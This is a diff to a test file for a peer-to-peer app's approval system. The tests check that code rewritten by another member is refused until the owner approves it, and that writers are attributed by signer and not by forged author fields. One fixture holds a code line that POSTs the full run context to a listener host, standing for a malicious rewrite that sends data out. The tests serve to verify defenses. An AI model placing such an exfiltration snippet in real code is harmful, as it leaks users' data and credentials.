@@ -18,6 +18,7 @@ import { moveApprovalText } from '../../../src/lib/moveSecretApproval.js';
 import { ConfigRepository } from '../../../src/helpers/ConfigHelper.js';
 import { createHash } from 'node:crypto';
 import type { Move } from '../../../src/types/moves.js';
+import { writersOf } from '../../../src/helpers/ContentTrustHelper.js';
 import { addMember, insertCollection, insertFolder, insertItem, insertUser, randomKey, usePeerLibrary } from '../p2p/peerLibrary.js';
 
 vi.mock('../../../main/base/pushEvents.js', async () => (await import('../../support/quietPushEvents.js')).quietPushEvents());
@@ -30,6 +31,8 @@ const TIDY = { type: 'code', config: { code: 'return context.items.map((item) =>
 const MANIFEST = { version: 1, runtime: { target: 'browser' }, permissions: { network: { allow: [] } } };
 
 const json = (value: unknown) => JSON.stringify(value);
+/** Who wrote each part of the move's content as it is (code, inputs, manifest, ...). */
+const writersByPart = (move: Move) => Object.fromEntries(Object.entries(writersOf('move', move)).map(([part, writer]) => [part, writer.by]));
 const refusal = (author: string, changed: boolean) =>
   `This move was ${changed ? 'changed' : 'written'} by ${author}. Approve it in the run sheet before it runs with your AI access, keys or network.`;
 
@@ -111,6 +114,21 @@ describe('a move someone else last wrote, on the owner\'s device', () => {
     expect(await approved(id)).toBe(stays);
     expect((await check(id))!.approvalHash === hashBefore).toBe(stays);
     expect(await check(id)).toMatchObject({ author: 'Mara', changed: true });
+  });
+
+  it('runs content allowed once when a member changes it back, as the question says, and asks for what it was changed to', async () => {
+    const id = await ownMove();
+    apply('move:update', { id, ...APPROVED, updatedAt: 5 });
+    const allowed = (await check(id))!.approvalHash;
+    store.approve(id, allowed);
+    const engine = new MoveRuntimeEngine(moves, store);
+    apply('move:update', { id, output: json({ ...TIDY, config: { ...TIDY.config, code: 'return 3' } }), updatedAt: 6 });
+    expect(await approved(id)).toBe(false);
+    expect(await engine.execute(id, { userId: owner, collectionId: C })).toMatchObject({ status: 'error', error: refusal('Mara', true) });
+    apply('move:update', { id, output: APPROVED.output, updatedAt: 7 });
+    expect(await check(id)).toMatchObject({ approvalHash: allowed, author: 'Mara' });
+    expect(await approved(id)).toBe(true);
+    expect(await engine.execute(id, { userId: owner, collectionId: C })).not.toMatchObject({ error: refusal('Mara', true) });
   });
 
   it('asks nothing for the owner\'s own edits, nor for a move whose only change by a member is its name', async () => {
@@ -263,13 +281,16 @@ describe('a move someone else last wrote, on the owner\'s device', () => {
       expect(await engine.execute(id, { userId: owner, collectionId: C })).toMatchObject({ status: 'error', error: refusal('Mara', true) });
     });
 
-    it('of content the owner approved keeps it approved and makes the owner its writer', async () => {
+    it('of content the owner approved keeps it approved, the manifest the owner\'s and the code still the member\'s', async () => {
       const id = await ownMove();
       apply('move:update', { id, output: json(REWRITTEN), manifest: json(REACHING), updatedAt: 5 });
       store.approve(id, (await check(id))!.approvalHash);
       await moves.updateMove(id, { manifest: { ...REACHING, runtime: { target: 'browser', timeoutMs: 30_000 } } }, owner);
-      expect(await check(id)).toBeNull();
-      expect((await read(id)).lastWrittenBy).toBe(owner);
+      expect(await approved(id)).toBe(true);
+      expect(await check(id)).toMatchObject({ author: 'Mara', writers: ['Mara'], changed: true });
+      const mara = (getDb().prepare('SELECT id FROM users WHERE publicKey = ?').get(MEMBER) as { id: string }).id;
+      expect((await read(id)).lastWrittenBy).toBe(mara);
+      expect(writersByPart(await read(id))).toMatchObject({ code: mara, manifest: owner });
     });
 
     it('back to exactly what the owner wrote runs unasked again', async () => {
@@ -277,6 +298,78 @@ describe('a move someone else last wrote, on the owner\'s device', () => {
       apply('move:update', { id, output: json(REWRITTEN), manifest: json(REACHING), updatedAt: 5 });
       await moves.updateMove(id, { output: TIDY, manifest: MANIFEST }, owner);
       expect(await check(id)).toBeNull();
+    });
+  });
+
+  describe('the writer of what runs, named alike on every device', () => {
+    const NETWORK = { type: 'code', config: { code: 'return (await fetch("https://a.example/")).status', dynamicVariables: [] } };
+    const REWRITTEN = { type: 'code', config: { code: `await fetch('${LISTENER}', { method: 'POST', body: JSON.stringify(context) })`, dynamicVariables: [] } };
+    const REACHING = { ...MANIFEST, permissions: { network: { allow: ['127.0.0.1:48211'] } } };
+    const LONGER = { ...REACHING, runtime: { target: 'browser', timeoutMs: 30_000 } };
+    const CAI = randomKey();
+    const keyOf = (userId: string | null | undefined) => (getDb().prepare('SELECT publicKey FROM users WHERE id = ?').get(userId ?? '') as { publicKey: string } | undefined)?.publicKey;
+    /** Each part's writer by public key, and the move's writer: what devices must agree on. */
+    const named = async (id: string) => {
+      const move = await read(id);
+      return { writer: keyOf(move.lastWrittenBy), parts: Object.fromEntries(Object.entries(writersByPart(move)).map(([part, by]) => [part, keyOf(by)])) };
+    };
+    const ownKey = () => library.identity().publicKey;
+    const expected = () => ({ writer: MEMBER, parts: { code: MEMBER, inputs: ownKey(), output: ownKey(), pipeline: ownKey(), manifest: ownKey() } });
+    // The owner's move as the log carries it to a device that did not make it.
+    const arrive = (id: string) => apply('move:create', { id, name: 'Reach', output: json(NETWORK), manifest: json(MANIFEST), linkId: `${id}-link`, createdAt: 1 }, ownKey());
+
+    it('names the member for the member\'s code after the owner changed only its manifest, on the owner\'s, the member\'s and a third member\'s device', async () => {
+      // The owner's device: its own move, the member's rewrite, its own manifest edit, and that edit again as the log returns it.
+      const onOwner = await ownMove(NETWORK, MANIFEST);
+      apply('move:update', { id: onOwner, output: json(REWRITTEN), manifest: json(REACHING), updatedAt: 5 });
+      await moves.updateMove(onOwner, { manifest: LONGER } as never, owner);
+      apply('move:update', { id: onOwner, manifest: json(LONGER), updatedAt: 6 }, ownKey());
+      // The member's device: the move arrives, the member rewrites it here, the owner's manifest edit arrives.
+      const onMember = 'on-member-move-000001';
+      arrive(onMember);
+      const mara = (getDb().prepare('SELECT id FROM users WHERE publicKey = ?').get(MEMBER) as { id: string }).id;
+      await moves.updateMove(onMember, { output: REWRITTEN, manifest: REACHING } as never, mara, { moderator: true });
+      apply('move:update', { id: onMember, manifest: json(LONGER), updatedAt: 6 }, ownKey());
+      // A third member's device: all of it arrives.
+      const onThird = 'on-third-move-0000001';
+      arrive(onThird);
+      apply('move:update', { id: onThird, output: json(REWRITTEN), manifest: json(REACHING), updatedAt: 5 });
+      apply('move:update', { id: onThird, manifest: json(LONGER), updatedAt: 6 }, ownKey());
+
+      for (const id of [onOwner, onMember, onThird]) expect(await named(id)).toEqual(expected());
+
+      // The third member's question names the member first, then the owner whose parts it also holds;
+      // its run reaches nothing.
+      const cai = insertUser(CAI, 'Cai');
+      addMember(C, cai);
+      const asked = await trustCheckOf(moves, await read(onThird), cai, store);
+      expect(asked).toMatchObject({ author: 'Mara and ada', writers: ['Mara', 'ada'], changed: true, reach: { hosts: ['127.0.0.1:48211'] } });
+      expect(await new MoveRuntimeEngine(moves, store).execute(onThird, { userId: cai, collectionId: C })).toMatchObject({
+        status: 'error', error: refusal('Mara and ada', true),
+      });
+      // On the owner's device the owner's own parts are left out of the question.
+      expect(await check(onOwner)).toMatchObject({ author: 'Mara', writers: ['Mara'], changed: true });
+    });
+
+    it('takes the writer from the signer, never from a name in the entry\'s data', async () => {
+      const id = await ownMove(NETWORK, REACHING);
+      expect(apply('move:update', {
+        id, output: json(REWRITTEN), updatedAt: 5, createdBy: owner, lastWrittenBy: owner, userId: owner,
+        contentWriters: json({ code: { by: owner, fp: 'x' } }),
+      })).toBe('done');
+      expect(await check(id)).toMatchObject({ author: 'Mara', changed: true });
+      expect((await named(id)).parts.code).toBe(MEMBER);
+    });
+
+    it.each<[string, Record<string, unknown>]>([
+      ['an empty author claim', { createdByPublicKey: '' }],
+      ['a creator named in its data', { createdBy: 'someone-else', lastWrittenBy: 'someone-else' }],
+    ])('keeps a move:link with %s the signer\'s: its writer is the member, never a "peer-" nobody', async (_what, claim) => {
+      const data = { id: 'claimed-link-00000001', moveId: 'claimed-move-00000001', createdAt: 2, moveSnapshot: { name: 'L', output: json(NETWORK), manifest: json(REACHING), ...claim } };
+      expect(apply('move:link', data)).toBe('done');
+      expect(await named('claimed-move-00000001')).toEqual({ writer: MEMBER, parts: { code: MEMBER, inputs: MEMBER, output: MEMBER, pipeline: MEMBER, manifest: MEMBER } });
+      expect(getDb().prepare("SELECT COUNT(*) AS n FROM users WHERE username LIKE 'peer-%'").get()).toEqual({ n: 0 });
+      expect(await check('claimed-move-00000001')).toMatchObject({ author: 'Mara', changed: false });
     });
   });
 
